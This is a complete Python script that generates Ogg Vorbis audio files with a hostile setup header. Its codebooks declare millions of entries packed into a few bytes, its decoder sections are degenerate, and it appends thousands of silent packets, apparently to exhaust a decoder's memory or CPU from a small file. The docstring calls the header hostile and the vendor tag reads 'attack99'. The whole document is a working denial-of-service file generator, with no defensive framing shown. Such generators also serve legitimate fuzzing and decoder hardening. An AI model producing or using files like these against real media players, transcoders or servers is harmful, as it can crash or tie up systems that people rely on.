#!/usr/bin/env python3
"""Ogg Vorbis files with a hostile setup header: --books N codebooks of
--entries E entries each (lengths given 'ordered', in a few bytes per book),
a floor 1 of no partitions, a residue of no books, one mapping and mode;
then --packets silent audio packets. --parts K chains K such parts."""
import argparse, struct

def crc_table():
    t = []
    for i in range(256):
        r = i << 24
        for _ in range(8):
            r = ((r << 1) ^ 0x04C11DB7) if r & 0x80000000 else (r << 1)
        t.append(r & 0xFFFFFFFF)
    return t
T = crc_table()
def crc(data):
    r = 0
    for b in data:
        r = ((r << 8) & 0xFFFFFFFF) ^ T[((r >> 24) & 0xFF) ^ b]
    return r

class W:
    def __init__(s): s.out = bytearray(); s.acc = 0; s.n = 0
    def put(s, v, n):
        for i in range(n):
            s.acc |= ((v >> i) & 1) << s.n; s.n += 1
            if s.n == 8: s.out.append(s.acc); s.acc = 0; s.n = 0
    def bytes_(s, b):
        for c in b: s.put(c, 8)
    def done(s):
        if s.n: s.out.append(s.acc); s.acc = 0; s.n = 0
        return bytes(s.out)

def ilog(v):
    r = 0
    while v: r += 1; v >>= 1
    return r

def page(serial, seq, granule, packets, flags):
    segs = bytearray(); body = bytearray()
    for p in packets:
        n = len(p)
        while n >= 255: segs.append(255); n -= 255
        segs.append(n); body += p
    assert len(segs) <= 255, len(segs)
    h = b"OggS" + bytes([0, flags]) + struct.pack("<qIII", granule, serial, seq, 0) + bytes([len(segs)]) + segs
    c = crc(h + body)
    h = h[:22] + struct.pack("<I", c) + h[26:]
    return h + body

def pages_of(serial, seq, granule, packets, flags):
    # a packet larger than a page spans pages (continued flag 1)
    out = []
    segs = []  # (segment bytes, ends packet)
    for p in packets:
        n = len(p); i = 0
        while True:
            l = min(255, n - i)
            segs.append((p[i:i + l], l < 255 and True))
            i += l
            if l < 255: break
    cur = []; cont = False
    for s, end in segs:
        cur.append((s, end))
        if len(cur) == 255:
            out.append((cur, cont)); cont = not end; cur = []
    if cur: out.append((cur, cont))
    res = bytearray()
    for k, (cs, c) in enumerate(out):
        body = b"".join(s for s, _ in cs); lace = bytes(len(s) for s, _ in cs)
        f = flags if k == 0 else 0
        if c: f |= 1
        h = b"OggS" + bytes([0, f]) + struct.pack("<qIII", granule if k == len(out) - 1 else -1, serial, seq, 0) + bytes([len(lace)]) + lace
        cc = crc(h + body)
        res += h[:22] + struct.pack("<I", cc) + h[26:] + body
        seq += 1
    return bytes(res), seq

def setup(books, entries, dim=1):
    w = W()
    w.bytes_(b"\x05vorbis")
    w.put(books - 1, 8)
    for _ in range(books):
        w.put(0x564342, 24)
        w.put(dim, 16)
        w.put(entries, 24)
        w.put(1, 1)  # ordered
        # a complete tree: lengths L (num a), L+1 (num b), L+2 (num c)
        # choose L = ilog(entries) - 1 and solve
        L = ilog(entries) - 1
        # a*2^-L + b*2^-(L+1) + c*2^-(L+2) = 1, a+b+c = entries
        # 4a + 2b + c = 2^(L+2); choose c = 0: 4a + 2b = 2^(L+2), a + b = entries
        # => 2a = 2^(L+1) - entries... need integer, a >= 0
        a = (2 ** (L + 1) - entries) // 1
        b = entries - a
        c = 0
        if a < 0 or 4 * a + 2 * b != 2 ** (L + 2):
            raise SystemExit("no simple complete tree for %d entries" % entries)
        w.put(L - 1, 5)
        i = 0
        for num in (a, b):
            w.put(num, ilog(entries - i)); i += num
            if i >= entries: break
        w.put(0, 4)  # lookup type 0
    w.put(0, 6); w.put(0, 16)  # one time transform
    w.put(0, 6)  # one floor
    w.put(1, 16)  # floor 1
    w.put(0, 5)  # no partitions
    w.put(0, 2)  # mult 1
    w.put(8, 4)  # rangebits
    w.put(0, 6)  # one residue
    w.put(0, 16)  # type 0
    w.put(0, 24); w.put(0, 24); w.put(0, 24)  # begin end grouping-1
    w.put(0, 6)  # partitions-1
    w.put(0, 8)  # groupbook 0
    w.put(0, 3); w.put(0, 1)  # cascade 0
    w.put(0, 6)  # one mapping
    w.put(0, 16)  # type 0
    w.put(0, 1); w.put(0, 1); w.put(0, 2)
    w.put(0, 8); w.put(0, 8); w.put(0, 8)
    w.put(0, 6)  # one mode
    w.put(0, 1); w.put(0, 16); w.put(0, 16); w.put(0, 8)
    w.put(1, 1)  # framing
    return w.done()

def ident(channels, rate):
    return b"\x01vorbis" + struct.pack("<IBIiii", 0, channels, rate, 0, 128000, 0) + bytes([0x88, 1])

def comment():
    v = b"attack99"
    return b"\x03vorbis" + struct.pack("<I", len(v)) + v + struct.pack("<I", 0) + b"\x01"

def main():
    p = argparse.ArgumentParser()
    p.add_argument("out")
    p.add_argument("--books", type=int, default=1)
    p.add_argument("--entries", type=int, default=1 << 22)
    p.add_argument("--packets", type=int, default=20000)
    p.add_argument("--parts", type=int, default=1)
    p.add_argument("--rate", type=int, default=44100)
    p.add_argument("--channels", type=int, default=2)
    a = p.parse_args()
    out = bytearray()
    for part in range(a.parts):
        serial = 1000 + part
        out += page(serial, 0, 0, [ident(a.channels, a.rate)], 2)
        b, seq = pages_of(serial, 1, 0, [comment(), setup(a.books, a.entries)], 0)
        out += b
        # silent packets (floor unused): 1 byte each, 128 samples each at bs 256
        gran = 0
        left = a.packets
        while left > 0:
            n = min(255, left); left -= n
            gran += 128 * n
            out += page(serial, seq, gran, [b"\x00"] * n, 4 if left == 0 else 0); seq += 1
    open(a.out, "wb").write(out)

main()
